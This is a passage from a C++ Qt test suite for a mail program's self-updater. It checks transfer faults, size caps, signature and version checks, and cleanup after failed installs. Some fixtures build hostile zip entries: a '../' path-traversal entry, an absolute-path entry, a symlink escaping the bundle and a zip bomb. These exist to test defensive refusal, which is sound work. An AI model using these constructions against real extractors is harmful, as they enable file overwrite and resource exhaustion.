    HttpTestServer::Response response;
    response.body = TestSupport::readFile(zipPath);
    if (fault == QLatin1String("broken")) {
        // The connection is closed halfway through the body.
        response.closeAfterBodyBytes = response.body.size() / 2;
    } else if (fault == QLatin1String("stalled")) {
        // Ten bytes, then silence; with a 2 s transfer timeout the stalled message must follow.
        UpdateLimits.transferTimeoutMs = 2000;
        response.closeAfterBodyBytes = 10;
        response.stall = true;
    } else if (fault == QLatin1String("drips")) {
        // A byte every 50 ms is 20 bytes a second, far under the 4 KB a second the message names,
        // measured over a 2 s window.
        UpdateLimits.rateWindowMs = 2000;
        response.dripIntervalMs = 50;
    } else if (fault == QLatin1String("folder")) {
        // Both the usual and the fallback folder are replaced by plain files.
        QVERIFY(RemoveTree(planted));
        QVERIFY(TestSupport::writeFile(planted, "not a folder"));
        QVERIFY(RemoveTree(fallbackFolder()));
        QVERIFY(TestSupport::writeFile(fallbackFolder().chopped(1), "not a folder"));
    } else if (fault == QLatin1String("announced")) {
        // 600 << 20 bytes are announced while only 1000 are sent before the server stalls, so the
        // refusal must come from the header.
        response.headers = { { "Content-Length", QByteArray::number(qint64(600) << 20) } };
        response.closeAfterBodyBytes = 1000;
        response.stall = true;
    } else if (fault == QLatin1String("unannounced")) {
        UpdateLimits.packageSize = qint64(1) << 20;
        // 3 MB against the 1 MB cap, without Content-Length, so the cap is reached while
        // receiving.
        response.body = QByteArray(3 << 20, 'z');
        response.withoutLength = true;
    } else if (fault == QLatin1String("endless-head")) {
        UpdateLimits.transferTimeoutMs = 2000;
        // Header lines keep coming every 50 ms and the head never ends, so only the 2 s limit on
        // reaching the package stops it.
        response.endlessHead = true;
        response.dripIntervalMs = 50;
    } else if (fault == QLatin1String("gzip")) {
        response.headers = { { "Content-Encoding", "gzip" } };
        response.body = QByteArray("\x1f\x8b\x08\x00", 4) + QByteArray("not what it claims to be ").repeated(40);
    } else if (fault == QLatin1String("announced-no-room")) {
        // 12 MB with its length announced, more than the space left above the 8 MB margin.
        response.body = QByteArray(12 << 20, 'z');
    } else if (fault == QLatin1String("growing-no-room")) {
        response.body = QByteArray(12 << 20, 'z');
        // The same 12 MB without a length, so the shortage is found only as the body grows.
        response.withoutLength = true;
    } else if (fault == QLatin1String("file-size-limit")) {
        // A 1 MB body against the 64 KB file size limit set below.
        response.body = QByteArray(1 << 20, 'z');
    }
    m_server.setResponse("/updates/Mailvane.zip", response);
    // As on a disk that is full, for root too.
    std::unique_ptr<TestSupport::FileSizeLimit> sizeLimit;
    if (fault == QLatin1String("file-size-limit")) {
        // Set only after the server response is ready, so the test's own writes of the package
        // happen without it.
        sizeLimit = std::make_unique<TestSupport::FileSizeLimit>(64 * 1024);
        QVERIFY(sizeLimit->isSet());
    }
    // Counted before the dialog exists, so early refusals can be shown to have sent no request.
    const qsizetype requests = m_server.requests().size();
    ModalAnswerer answerer;
    QList<Qt::TextFormat> formats;
    answerNotingFormat(answerer, &formats);

    QDownloadApp *dialog = nullptr;
    // Refused before anything is fetched.
    const bool early = fault == QLatin1String("folder") || fault == QLatin1String("no-room");
    // An early refusal never makes a reply, so runDownload's wait for a finished one does not
    // apply and the dialog is made directly.
    if (early)
        dialog = new QDownloadApp(m_offer);
    else
        QVERIFY(runDownload(&dialog));
    QTRY_COMPARE_WITH_TIMEOUT(answerer.seen().size(), 1, TestSupport::WaitLimitMs);
    // The limit goes as soon as the box is seen, before the checks below read files.
    sizeLimit.reset();
    if (early)
        QCOMPARE(m_server.requests().size(), requests);
    const ModalAnswerer::Seen box = answerer.seen().first();
    QVERIFY2(box.text.startsWith(QStringLiteral("Failed: ")) && box.text.contains(reason), qPrintable(box.text));
    QVERIFY(box.title.isEmpty());
    QVERIFY(!box.hasParent);
    QCOMPARE(box.icon, QMessageBox::Information);
    QCOMPARE(box.buttons, QMessageBox::StandardButtons(QMessageBox::Ok));
    // Exactly one box, shown as plain text.
    QCOMPARE(formats, QList<Qt::TextFormat> { Qt::PlainText });
    QCOMPARE(dialog->DownLoadProgressLabel->text(), box.text);
    QCOMPARE(dialog->InfoLabel->text(), QStringLiteral(" "));
    QCOMPARE(dialog->TransferRateLabel->text(), QStringLiteral(" "));
    QVERIFY(dialog->ExeDownLoadProgressBar->isHidden());
    QVERIFY(dialog->OkButton->isHidden());
    QVERIFY(!InstallStarted);
    QCOMPARE(snapshot(m_installed), m_installedBefore);
    // The folder row leaves its planted files in the folders' places, so the leftovers check is
    // skipped for it.
    if (fault != QLatin1String("folder"))
        QCOMPARE(leftovers(), QStringList());
}

// Against a body without length and without end, the cap bounds what is
// taken in, and so what the server manages to send, to the cap and a buffer.
void TstDownloadApp::endlessBodyStopsAtTheCap()
{
    // Large enough that a client reading ahead of its writes shows it.
    UpdateLimits.packageSize = qint64(32) << 20;
    // The server sends a body without length and without end, counting what it manages to send.
    HttpTestServer::Response response;
    response.endless = true;
    m_server.setResponse("/updates/Mailvane.zip", response);
    ModalAnswerer answerer;
    answerer.answer(QMessageBox::Ok);

    auto *dialog = new QDownloadApp(m_offer);
    QTRY_COMPARE_WITH_TIMEOUT(answerer.seen().size(), 1, TestSupport::WaitLimitMs);
    const QString text = answerer.seen().first().text;
    // The cap appears in the message in MB: 32 << 20 bytes reads as 32 MB.
    QCOMPARE(text, QStringLiteral("Failed: The update package is larger than 32 MB, so it is not downloaded."));
    QCOMPARE(dialog->DownLoadProgressLabel->text(), text);
    // Waits for the server to see the connection end before reading its count.
    QTRY_VERIFY_WITH_TIMEOUT(m_server.endlessBody().ended, TestSupport::WaitLimitMs);
    const qint64 sent = m_server.endlessBody().sent;
    // Allowed: the 32 MB cap, one read buffer of the client and what the operating system buffers
    // on the connection; a client reading far ahead of its writes would pass this.
    const qint64 bound = UpdateLimits.packageSize + UpdateLimits.readBufferSize + m_server.endlessSystemBuffers();
    QVERIFY2(sent <= bound, qPrintable(QStringLiteral("%1 bytes sent, more than %2").arg(sent).arg(bound)));
    QCOMPARE(leftovers(), QStringList());
    QCOMPARE(snapshot(m_installed), m_installedBefore);
}

// Closing the dialog while it downloads ends the download at once and
// removes what it had received, without a message.
void TstDownloadApp::closingEndsDownload()
{
    // A download that would run for minutes, and that nothing else ends.
    HttpTestServer::Response response;
    // 100000 bytes, one every 20 ms, would take about 2000 s; with a minimum rate of 0 the
    // slow-rate check does not end it either.
    response.body = QByteArray(100000, 'z');
    response.dripIntervalMs = 20;
    m_server.setResponse("/updates/Mailvane.zip", response);
    UpdateLimits.minimumRate = 0;
    ModalAnswerer answerer;

    auto *dialog = new QDownloadApp(m_offer);
    // Shown as the offer shows it, but not modal, so that only a message box
    // would be the answerer's to close.
    dialog->setWindowModality(Qt::NonModal);
    dialog->show();
    auto *manager = dialog->findChild<QNetworkAccessManager *>();
    QVERIFY(manager);
    // Collects each reply's error as the manager reports it finished.
    QList<QNetworkReply::NetworkError> ended;
    connect(manager, &QNetworkAccessManager::finished, this,
            [&ended](QNetworkReply *reply) { ended.append(reply->error()); });
    // The first bytes have arrived and gone into the package file, the one
    // file of the download folder.
    QTRY_VERIFY_WITH_TIMEOUT(!dialog->TimeElapsedLabel->text().isEmpty(), TestSupport::WaitLimitMs);
    // Exactly one file must be in the download folder once the first bytes have arrived; it is
    // taken as the partial package.
    const QStringList files = QDir(UpdateDownloadFolder()).entryList(QDir::Files | QDir::Hidden);
    QCOMPARE(files.size(), 1);
    const QString partial = UpdateDownloadFolder() + files.first();
    QVERIFY(QFile::exists(partial));

    // Everything after close is checked without waiting: the reply must already be cancelled and
    // the partial file gone when close returns.
    QVERIFY(dialog->close());
    QVERIFY(!dialog->isVisible());
    QCOMPARE(ended, QList<QNetworkReply::NetworkError> { QNetworkReply::OperationCanceledError });
    QVERIFY(!QFile::exists(partial));
    QCOMPARE(leftovers(), QStringList());
    QVERIFY(!InstallStarted);
    // Nothing more comes of it.
    QTRY_VERIFY_WITH_TIMEOUT(!dialog->findChild<QNetworkReply *>(), TestSupport::WaitLimitMs);
    QCOMPARE(answerer.seen().size(), 0);
    QCOMPARE(snapshot(m_installed), m_installedBefore);
}

// A program that cannot verify an update fetches none.
void TstDownloadApp::unsignedProgramFetchesNothing()
{
    // Removing the signature folder leaves the installed program unsigned; the snapshot is taken
    // again so later comparison sees no further change.
    QVERIFY(RemoveTree(m_installed + QStringLiteral("/Contents/_CodeSignature")));
    m_installedBefore = snapshot(m_installed);
    serveBundle(makeSignedBundle("new", m_releaseKey));
    const qsizetype before = m_server.requests().size();
    ModalAnswerer answerer;
    answerer.answer(QMessageBox::Ok);

    auto *dialog = new QDownloadApp(m_offer);
    // The box appears during construction, with no wait, because the refusal comes before any
    // request.
    QCOMPARE(answerer.seen().size(), 1);
    const QString text = answerer.seen().first().text;
    QVERIFY2(text.startsWith(QStringLiteral("Failed: No update can be installed, because this program is not signed")),
             qPrintable(text));
    QCOMPARE(dialog->DownLoadProgressLabel->text(), text);
    // No request was made, so none can go out later.
    QVERIFY(!dialog->findChild<QNetworkReply *>());
    QCOMPARE(m_server.requests().size(), before);
    QCOMPARE(snapshot(m_installed), m_installedBefore);
    // The version file written by init is the only leftover.
    QCOMPARE(leftovers(), QStringList { VersionFilePath });
}

void TstDownloadApp::refusedPackage_data()
{
    QTest::addColumn<QString>("fault");
    QTest::addColumn<QString>("reason");

    QTest::newRow("unsigned") << "unsigned"
                              << "is not signed.";
    QTest::newRow("other-signer") << "other-signer"
                                  << "is not signed by the maker of this program.";
    QTest::newRow("file-changed-after-signing")
        << "changed"
        << "was changed after it was signed: Contents/Resources/marker.txt differs.";
    QTest::newRow("extra-file") << "extra"
                                << "holds Contents/Resources/extra.txt, which its signature does not list.";
    QTest::newRow("dotdot-entry") << "dotdot"
                                  << "would be written outside the folder it is unpacked into.";
    QTest::newRow("absolute-entry") << "absolute"
                                    << "would be written outside the folder it is unpacked into.";
    QTest::newRow("link-outside") << "link-outside"
                                  << "points outside the bundle";
    QTest::newRow("no-bundle") << "no-bundle"
                               << "holds no Mailvane.app.";
    // A small package whose entries unpack to more than an update may take.
    QTest::newRow("unpacks-far-past-its-size") << "bomb"
                                               << "more than the 1024 MB an update may take.";
}

void TstDownloadApp::refusedPackage()
{
    QFETCH(QString, fault);
    QFETCH(QString, reason);

    // An absolute path outside every folder the installer uses; the absolute row names it in the
    // package, and it must not exist afterwards.
    const QString planted = m_root.filePath(QStringLiteral("planted-%1.txt").arg(m_case));
    // Only the signer varies here: the other key, no key, or the release key for every remaining
    // row.
    const QString bundle = makeSignedBundle("new",
                                            fault == QLatin1String("other-signer")   ? m_otherKey
                                                : fault == QLatin1String("unsigned") ? QString()
                                                                                     : m_releaseKey);
    QVERIFY(!bundle.isEmpty());
    QList<Entry> entries = UpdatePackage::entriesOf(bundle, "Mailvane.app");
    if (fault == QLatin1String("changed")) {
        // Writing a signed file after signing and reading the entries again puts the changed file
        // into the package under the old signature.
        QVERIFY(TestSupport::writeFile(bundle + QStringLiteral("/Contents/Resources/marker.txt"), "evil"));
        entries = UpdatePackage::entriesOf(bundle, "Mailvane.app");
    } else if (fault == QLatin1String("extra")) {
        QVERIFY(TestSupport::writeFile(bundle + QStringLiteral("/Contents/Resources/extra.txt"), "evil"));
        entries = UpdatePackage::entriesOf(bundle, "Mailvane.app");
    } else if (fault == QLatin1String("dotdot")) {
        // An entry whose ../ steps climb out of the folder the package is unpacked into;
        // planted.txt must not appear at the temporary root either.
        entries.append({ "Mailvane.app/../../../planted.txt", "evil", Entry::File, 0644 });
    } else if (fault == QLatin1String("absolute")) {
        entries.append({ QFile::encodeName(planted), "evil", Entry::File, 0644 });
    } else if (fault == QLatin1String("link-outside")) {
        // A link inside the bundle whose target climbs three levels up, out of the bundle.
        entries.append({ "Mailvane.app/Contents/Escape", "../../..", Entry::Link, 0777 });
    } else if (fault == QLatin1String("no-bundle")) {
        // The same files under Other.app, so the package holds no bundle of the expected name.
        entries = UpdatePackage::entriesOf(bundle, "Other.app");
    }
    servePackage(entries);
    if (fault == QLatin1String("bomb")) {
        const QString zipPath = m_root.filePath(QStringLiteral("package-%1.zip").arg(m_case));
        // declareSize rewrites the zip on disk, and the rewritten file is served in place of the
        // plain package.
        QVERIFY(UpdatePackage::declareSize(zipPath, 0x30000000));
        m_server.setBody("/updates/Mailvane.zip", TestSupport::readFile(zipPath));
    }
    ModalAnswerer answerer;
    answerer.answer(QMessageBox::Ok);

    QDownloadApp *dialog = nullptr;
    QVERIFY(runDownload(&dialog));
    QTRY_COMPARE_WITH_TIMEOUT(answerer.seen().size(), 1, TestSupport::WaitLimitMs);
    QVERIFY2(answerer.seen().first().text.contains(reason), qPrintable(answerer.seen().first().text));
    QVERIFY(answerer.seen().first().title.isEmpty());

    QCOMPARE(snapshot(m_installed), m_installedBefore);
    QCOMPARE(leftovers(), QStringList());
    // Neither the absolute nor the dotdot entry may have been written anywhere the test can see.
    QVERIFY(!QFile::exists(planted));
    QVERIFY(!QFile::exists(m_root.filePath(QStringLiteral("planted.txt"))));
    QVERIFY(dialog->OkButton->isHidden());
    QVERIFY(dialog->RestartLabel->isHidden());
}

void TstDownloadApp::refusedRelease_data()
{
    QTest::addColumn<QByteArray>("installedVersion");
    QTest::addColumn<QString>("offered");
    QTest::addColumn<QByteArray>("packageVersion");
    QTest::addColumn<QByteArray>("identifier");
    QTest::addColumn<QString>("reason");

    // A forged version file offers a high version for an old release signed
    // with the release key.
    QTest::newRow("old-release-as-newer")
        << QByteArray("1.0.0.5") << "9.9.9.9" << QByteArray("1.0.0.3") << UpdatePackage::Identifier
        << "is version 1.0.0.3, but version 9.9.9.9 was offered.";
    // Honest about its version, but older than the installed 1.0.0.5.
    QTest::newRow("old-release-as-itself")
        << QByteArray("1.0.0.5") << "1.0.0.3" << QByteArray("1.0.0.3") << UpdatePackage::Identifier
        << "which is not newer than the installed version 1.0.0.5.";
    QTest::newRow("same-release-again") << QByteArray("1.0.0.2") << "1.0.0.2" << QByteArray("1.0.0.2")
                                        << UpdatePackage::Identifier
                                        << "which is not newer than the installed version 1.0.0.2.";
    // The offered version, but with another identifier.
    QTest::newRow("another-program") << QByteArray("1.0.0.0") << "1.0.0.2" << QByteArray("1.0.0.2")
                                     << QByteArray("com.example.other") << "is another program (com.example.other)";
    QTest::newRow("other-version-than-offered")
        << QByteArray("1.0.0.0") << "1.0.0.2" << QByteArray("1.0.0.3") << UpdatePackage::Identifier
        << "is version 1.0.0.3, but version 1.0.0.2 was offered.";
}

// Only the same program, in the newer version that was offered, installs.
void TstDownloadApp::refusedRelease()
{
    QFETCH(QByteArray, installedVersion);
    QFETCH(QString, offered);
    QFETCH(QByteArray, packageVersion);
    QFETCH(QByteArray, identifier);
    QFETCH(QString, reason);

    // The installed bundle is rebuilt at the row's version and signed again, and its snapshot
    // taken again.
    QVERIFY(RemoveTree(m_installed));
    QVERIFY(UpdatePackage::makeBundle(m_installed, "old", installedVersion));
    QVERIFY(UpdatePackage::sign(m_releaseKey, m_installed));
    m_installedBefore = snapshot(m_installed);
    // The record holds the offered version, which the package's own version must match.
    SetUpdateRecord(QStringLiteral("Major"), offered, QStringLiteral("Major Update"));
    serveBundle(makeSignedBundle("released", m_releaseKey, packageVersion, identifier));
    ModalAnswerer answerer;
    answerer.answer(QMessageBox::Ok);

    QDownloadApp *dialog = nullptr;
    QVERIFY(runDownload(&dialog));
    QTRY_COMPARE_WITH_TIMEOUT(answerer.seen().size(), 1, TestSupport::WaitLimitMs);
    QVERIFY2(answerer.seen().first().text.contains(reason), qPrintable(answerer.seen().first().text));
    QCOMPARE(snapshot(m_installed), m_installedBefore);
    QCOMPARE(UpdatePackage::marker(m_installed), QByteArray("old"));
    QCOMPARE(leftovers(), QStringList());
    QVERIFY(dialog->OkButton->isHidden());
    // After a refusal the record still names the offered version.
    QCOMPARE(UpdateRecord.version, offered);
}

// Unpacking and verifying a large package must not stop the window.
void TstDownloadApp::installsOffTheWindowThread()
{
    serveBundle(makeSignedBundle("new", m_releaseKey));
    QThread *swappedOn = nullptr;
    // The swap hook notes the thread it runs on and then performs the real exchange, so the
    // install still completes.
    BundleInstaller::SetSwapCalls({ [&swappedOn](const QByteArray &first, const QByteArray &second, int *reason) {
                                       swappedOn = QThread::currentThread();
                                       return Platform::exchangePaths(first, second, reason);
                                   },
                                    {} });
    ModalAnswerer answerer;

    QDownloadApp *dialog = nullptr;
    QVERIFY(runDownload(&dialog));
    QCOMPARE(answerer.seen().size(), 0);
    QVERIFY(swappedOn);
    // The swap ran on a thread other than the one the dialog lives on.
    QVERIFY(swappedOn != dialog->thread());
    QCOMPARE(UpdatePackage::marker(m_installed), QByteArray("new"));
    QVERIFY(!dialog->OkButton->isHidden());
}

void TstDownloadApp::failedCopyKeepsOldBundle_data()
{
    QTest::addColumn<QString>("fault");
    QTest::newRow("folder-not-writable") << "read-only";
    QTest::newRow("name-too-long-at-the-destination") << "long-name";
}

void TstDownloadApp::failedCopyKeepsOldBundle()
{
    QFETCH(QString, fault);

    // Built unsigned and signed only after the row's change, so the long-named file is covered by
    // the signature and the failure can only come from copying.
    const QString bundle = makeSignedBundle("new", QString());
    QVERIFY(!bundle.isEmpty());
    if (fault == QLatin1String("read-only")) {
        // Permission bits do not stop root from writing, so as root the row is rerun as an
        // ordinary user and this run only reports that child's result.
        if (::geteuid() == 0) {
            // Root writes into read-only folders: an ordinary user makes the case.
            if (!TestSupport::canRunAsNobody())
                QSKIP("running as root without setpriv; the read-only case needs an ordinary user");
            QByteArray output;
            QVERIFY2(TestSupport::rerunRowAsNobody(&output), output.constData());
            return;
        }
        // The owner may read and enter the apps folder but not write it, so nothing can be created
        // beside the bundle.
        QVERIFY(QFile::setPermissions(m_apps, QFileDevice::ReadOwner | QFileDevice::ExeOwner));
    } else {
        // The installed bundle's folder lies so deep that a path inside the
        // copy exceeds what the system takes, while the unpacked bundle's
        // paths do not.
        QString deep = m_root.filePath(QStringLiteral("deep-%1").arg(m_case));
        // Components of 200 characters are added until the path has at least 3800; with
        // /Mailvane.app, /Contents/Resources/ and the 250-character file name, a path in the
        // bundle's folder reaches at least 4083 characters.
        while (deep.size() < 3800)
            deep += QLatin1Char('/') + QString(200, QLatin1Char('d'));
        const QString deepBundle = deep + QStringLiteral("/Mailvane.app");
        QVERIFY(UpdatePackage::makeBundle(deepBundle, "old"));
        QVERIFY(UpdatePackage::sign(m_releaseKey, deepBundle));
        // The deep bundle replaces the usual one as the installed and running bundle for this row.
        m_apps = deep;
        m_installed = deepBundle;
        m_installedBefore = snapshot(m_installed);
        BundleInstaller::SetRunningBundlePath(m_installed);
        QVERIFY(TestSupport::writeFile(bundle + QStringLiteral("/Contents/Resources/") + QString(250, QLatin1Char('n')),
                                       "long"));
    }
    QVERIFY(UpdatePackage::sign(m_releaseKey, bundle));
    serveBundle(bundle);
    ModalAnswerer answerer;
    answerer.answer(QMessageBox::Ok);

    QDownloadApp *dialog = nullptr;
    QVERIFY(runDownload(&dialog));
    QTRY_COMPARE_WITH_TIMEOUT(answerer.seen().size(), 1, TestSupport::WaitLimitMs);
    // Both rows report a text that starts with "Could not ".
    QVERIFY2(answerer.seen().first().text.startsWith(QStringLiteral("Could not ")),
             qPrintable(answerer.seen().first().text));
    QCOMPARE(snapshot(m_installed), m_installedBefore);
    QCOMPARE(UpdatePackage::marker(m_installed), QByteArray("old"));
    QCOMPARE(leftovers(), QStringList());
    QVERIFY(dialog->OkButton->isHidden());
}

void TstDownloadApp::secondDownloadInstallsNothing()
{
    serveBundle(makeSignedBundle("new", m_releaseKey));
    ModalAnswerer answerer;

    auto *dialog = new QDownloadApp(m_offer);
    // Another download dialog began installing meanwhile.
    InstallStarted = true;
    auto *manager = dialog->findChild<QNetworkAccessManager *>();
    QVERIFY(manager);
    QSignalSpy ended(manager, SIGNAL(finished(QNetworkReply *)));
    QVERIFY(ended.isValid());
    // The case ends once the one reply has finished.
    QTRY_COMPARE_WITH_TIMEOUT(ended.count(), 1, TestSupport::WaitLimitMs);

    QCOMPARE(answerer.seen().size(), 0);
    QCOMPARE(snapshot(m_installed), m_installedBefore);
    QVERIFY(dialog->ExeDownLoadProgressBar->isHidden());
    QVERIFY(dialog->DownLoadProgressLabel->isHidden());
    QVERIFY(dialog->OkButton->isHidden());
    QVERIFY(dialog->RestartLabel->isHidden());
    // No Unpacked folder may appear under the download root.
    QVERIFY(!QDir(m_root.filePath(QStringLiteral("var-tmp"))).exists(QStringLiteral("Unpacked")));
}

// While one dialog installs, a second one (opened when the first was closed
// and a new offer confirmed) fetches and installs nothing; an earlier
// download that failed does not stand in the way.
void TstDownloadApp::secondRequestWhileOneInstalls()
{
    ModalAnswerer answerer;
    // A first download fails with a 404 and its box is answered; the later checks show that this
    // failure does not hold the turn.
    m_server.setStatus("/updates/Mailvane.zip", 404, "Not Found");
    answerer.answer(QMessageBox::Ok);
    QDownloadApp *failed = nullptr;
    QVERIFY(runDownload(&failed));
    QTRY_COMPARE_WITH_TIMEOUT(answerer.seen().size(), 1, TestSupport::WaitLimitMs);

    // The next installation is held where it would swap the new bundle in.
    serveBundle(makeSignedBundle("new", m_releaseKey));
    QSemaphore held;
    QSemaphore release;
    std::atomic<int> swaps { 0 };
    // Only the first swap blocks: it signals held and waits for release, leaving the first
    // dialog's installation stopped on its thread.
    BundleInstaller::SetSwapCalls({ [&](const QByteArray &first, const QByteArray &second, int *reason) {
                                       if (swaps++ == 0) {
                                           held.release();
                                           release.acquire();
                                       }
                                       return Platform::exchangePaths(first, second, reason);
                                   },
                                    {} });
    // However the case ends, no installation is left held, and no dialog
    // runs on to show a box that nobody answers.
    const auto unblock = qScopeGuard([&] {
        release.release();
        // Direct children only: this case's dialogs are deleted even when a check fails early.
        qDeleteAll(m_offer->findChildren<QDownloadApp *>(QString(), Qt::FindDirectChildrenOnly));
    });
    auto *first = new QDownloadApp(m_offer);
    // The first dialog's installation has reached its swap and waits there.
    QVERIFY(QTest::qWaitFor([&] { return held.available() > 0; }, TestSupport::WaitLimitMs));

    // What a second download would fetch: a program nobody signed.
    serveBundle(makeSignedBundle("unsigned", QString()));
    const qsizetype requests = m_server.requests().size();
    answerer.answer(QMessageBox::Ok);
    // The refusal comes during construction: two boxes have been seen when it returns, the 404 one
    // and this.
    auto *second = new QDownloadApp(m_offer);
    QCOMPARE(answerer.seen().size(), 2);
    const ModalAnswerer::Seen box = answerer.seen().last();
    QCOMPARE(box.text, UnderWayText);
    QVERIFY(box.title.isEmpty());
    QVERIFY(!box.hasParent);
    QCOMPARE(box.icon, QMessageBox::Information);
    QCOMPARE(box.buttons, QMessageBox::StandardButtons(QMessageBox::Ok));
    QCOMPARE(second->DownLoadProgressLabel->text(), UnderWayText);
    QVERIFY(!second->findChild<QNetworkReply *>());
    // The second dialog sent no request.
    QCOMPARE(m_server.requests().size(), requests);

    // Lets the held swap go on, after which the first dialog finishes and shows OK.
    release.release();
    QTRY_VERIFY_WITH_TIMEOUT(!first->OkButton->isHidden(), TestSupport::WaitLimitMs);
    // One swap only: the second dialog never reached the installer.
    QCOMPARE(swaps.load(), 1);
    QCOMPARE(UpdatePackage::marker(m_installed), QByteArray("new"));
    QString error;
    QVERIFY2(BundleSignature::VerifyBundle(m_installed, releasePublicKey(), &error), qPrintable(error));
    QCOMPARE(leftovers(), QStringList());
    QVERIFY(second->OkButton->isHidden());

    // The installed update waits for the restart; until then nothing more starts.
    answerer.answer(QMessageBox::Ok);
    // The turn stays taken after success, so a third dialog is refused the same way.
    auto *third = new QDownloadApp(m_offer);
    QCOMPARE(answerer.seen().size(), 3);
    QCOMPARE(answerer.seen().last().text, UnderWayText);
    QVERIFY(!third->findChild<QNetworkReply *>());
    QCOMPARE(m_server.requests().size(), requests);
}

// An installation killed while it works leaves its folders, in use until it
// ends; the next update removes them once nothing holds them, and whatever a
// killed run of the program left before, but nothing that is not its own.
void TstDownloadApp::leftoversOfKilledInstallationRemoved()
{
    if (!OkChildFolder.isEmpty()) {
        // The copy of this program whose installation is killed, held where it
        // would swap the new bundle in.
        SetUpdateDownloadRoot(OkChildFolder);
        const QString folder = UpdateDownloadFolder();
        // In the child, the swap prints held and then sleeps forever in pause(), keeping the
        // unpack folder and the copy it made in use until the parent kills it.
        BundleInstaller::SetSwapCalls({ [](const QByteArray &, const QByteArray &, int *) {
                                           std::printf("held\n");
                                           std::fflush(stdout);
                                           for (;;)
                                               ::pause();
                                           return Platform::ExchangeResult::Failed;
                                       },
                                        {} });
        QString version;
        QString error;
        // The child installs the package the parent wrote into the shared download folder, against
        // the parent's installed bundle passed through the environment.
        BundleInstaller::InstallPackage(folder + QStringLiteral("Mailvane.zip"), folder,
                                        qEnvironmentVariable("MAILVANE_HELD_BUNDLE"), QStringLiteral("1.0.0.2"),
                                        &version, &error);
        // Reaching this line means InstallPackage returned without being held.
        QFAIL(qPrintable(error));
    }

    // Only what installations leave is looked at.
    QVERIFY(QFile::remove(VersionFilePath));
    const QString folder = UpdateDownloadFolder();
    const QString killed = makeSignedBundle("killed", m_releaseKey);
    // The package is written straight into the download folder for the child to install.
    QVERIFY(UpdatePackage::writeZip(folder + QStringLiteral("Mailvane.zip"),
                                    UpdatePackage::entriesOf(killed, "Mailvane.app")));
    QProcess child;
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    // The child's download root is the parent's var-tmp, so both use the same download folder.
    environment.insert(QStringLiteral("MAILVANE_OK_CHILD_FOLDER"), m_root.filePath(QStringLiteral("var-tmp")));
    environment.insert(QStringLiteral("MAILVANE_HELD_BUNDLE"), m_installed);
    child.setProcessEnvironment(environment);
    child.start(QCoreApplication::applicationFilePath(), { QStringLiteral("leftoversOfKilledInstallationRemoved") });
    QByteArray output;
    // Reads stdout until held appears or the child exits, so a child that failed is reported with
    // its output.
    QVERIFY(QTest::qWaitFor(
        [&] {
            output += child.readAllStandardOutput();
            return output.contains("held\n") || child.state() == QProcess::NotRunning;
        },
        TestSupport::WaitLimitMs));
    QVERIFY2(output.contains("held\n"), output.constData());
    // Its folder of unpacking and its copy.
    const QStringList inUse = leftovers();
    // Exactly two leftovers while the child is held.
    QCOMPARE(inUse.size(), 2);

    // What a killed run left before: a copy nobody holds any more, marked
    // as the installer marks its folders.
    const QString staleCopy = m_apps + QStringLiteral("/.Mailvane-update-Ab12Cd");
    QVERIFY(QDir().mkpath(staleCopy + QStringLiteral("/Mailvane.app/Contents")));
    const QString mark = QLatin1Char('/') + QLatin1String(BundleInstaller::WorkFolderMark);
    // The mark file is copied from the held copy beside the bundle, the one leftover under the
    // apps folder.
    QVERIFY(QFile::copy(inUse.filter(m_apps).value(0) + mark, staleCopy + mark));
    // Not the update's own: a link of that name, another user's folder, and
    // a folder of unpacking under the name all installations once shared,
    // which none marked.
    const QString elsewhere = m_root.filePath(QStringLiteral("elsewhere-%1").arg(m_case));
    QVERIFY(TestSupport::writeFile(elsewhere + QStringLiteral("/keep.txt"), "keep me"));
    // What must survive: a link named like a work folder that points elsewhere, and an unmarked
    // Unpacked folder in the download folder.
    QStringList notOurs { m_apps + QStringLiteral("/.Mailvane-update-link"), folder + QStringLiteral("Unpacked") };
    QVERIFY(QFile::link(elsewhere, notOurs.first()));
    QVERIFY(TestSupport::writeFile(folder + QStringLiteral("Unpacked/Mailvane.app/Contents/Info.plist"), "old"));
    // Only root can give a folder to another owner; the folder is handed to user and group 65534
    // only then.
    if (::geteuid() == 0) {
        notOurs << m_apps + QStringLiteral("/.Mailvane-update-nobody");
        QVERIFY(QDir().mkpath(notOurs.last() + QStringLiteral("/Mailvane.app")));
        QCOMPARE(::chown(QFile::encodeName(notOurs.last()).constData(), 65534, 65534), 0);
    }

    // An update while the killed one still runs leaves the folders it holds;
    // its swap waits for the other's, which ends when it is killed.
    serveBundle(makeSignedBundle("new", m_releaseKey));
    ModalAnswerer answerer;
    auto *dialog = new QDownloadApp(m_offer);
    // The stale copy must go while the child still holds its folders; only then is the child
    // killed, which lets the held swap end.
    QVERIFY(QTest::qWaitFor([&] { return !QFileInfo::exists(staleCopy); }, TestSupport::WaitLimitMs));
    child.kill();
    QVERIFY(child.waitForFinished(TestSupport::WaitLimitMs));
    // Waits for either end, OK shown or a box, so a failure is seen at once rather than as a
    // timeout.
    QVERIFY(QTest::qWaitFor([&] { return !dialog->OkButton->isHidden() || !answerer.seen().isEmpty(); },
                            TestSupport::WaitLimitMs));
    QCOMPARE(answerer.seen().size(), 0);
    QCOMPARE(UpdatePackage::marker(m_installed), QByteArray("new"));
    // The child's two folders stay, since they were in use while this update ran, and nothing that
    // was not its own was removed.
    QStringList expected = inUse + notOurs;
    expected.sort();
    QStringList found = leftovers();
    found.sort();
    QCOMPARE(found, expected);

    // The next start of the program: no dialog holds the turn, no update
    // waits for the restart.
    delete dialog;
    InstallStarted = false;
    SetUpdateRecord(QStringLiteral("Minor"), QStringLiteral("1.0.0.3"), QStringLiteral("Minor Update"));
    serveBundle(makeSignedBundle("newer", m_releaseKey, "1.0.0.3"));
    QVERIFY(runDownload(&dialog));
    QCOMPARE(answerer.seen().size(), 0);
    QCOMPARE(UpdatePackage::marker(m_installed), QByteArray("newer"));
    found = leftovers();
    found.sort();
    notOurs.sort();
    // Now the killed child's folders are gone too; only the entries that were not its own remain.
    QCOMPARE(found, notOurs);
    QCOMPARE(TestSupport::readFile(elsewhere + QStringLiteral("/keep.txt")), QByteArray("keep me"));
    QString error;
    QVERIFY2(BundleSignature::VerifyBundle(m_installed, releasePublicKey(), &error), qPrintable(error));
}

// A download folder that stood open to others may hold what they put there;
// the package is written as a new file of its own all the same.
void TstDownloadApp::linkLeftInOpenedFolderIsNotFollowed()
{
    const QString folder = UpdateDownloadFolder();
    // The folder is opened to all users, so another user could have put a link there.
    QVERIFY(::chmod(QFile::encodeName(folder).constData(), 0777) == 0);
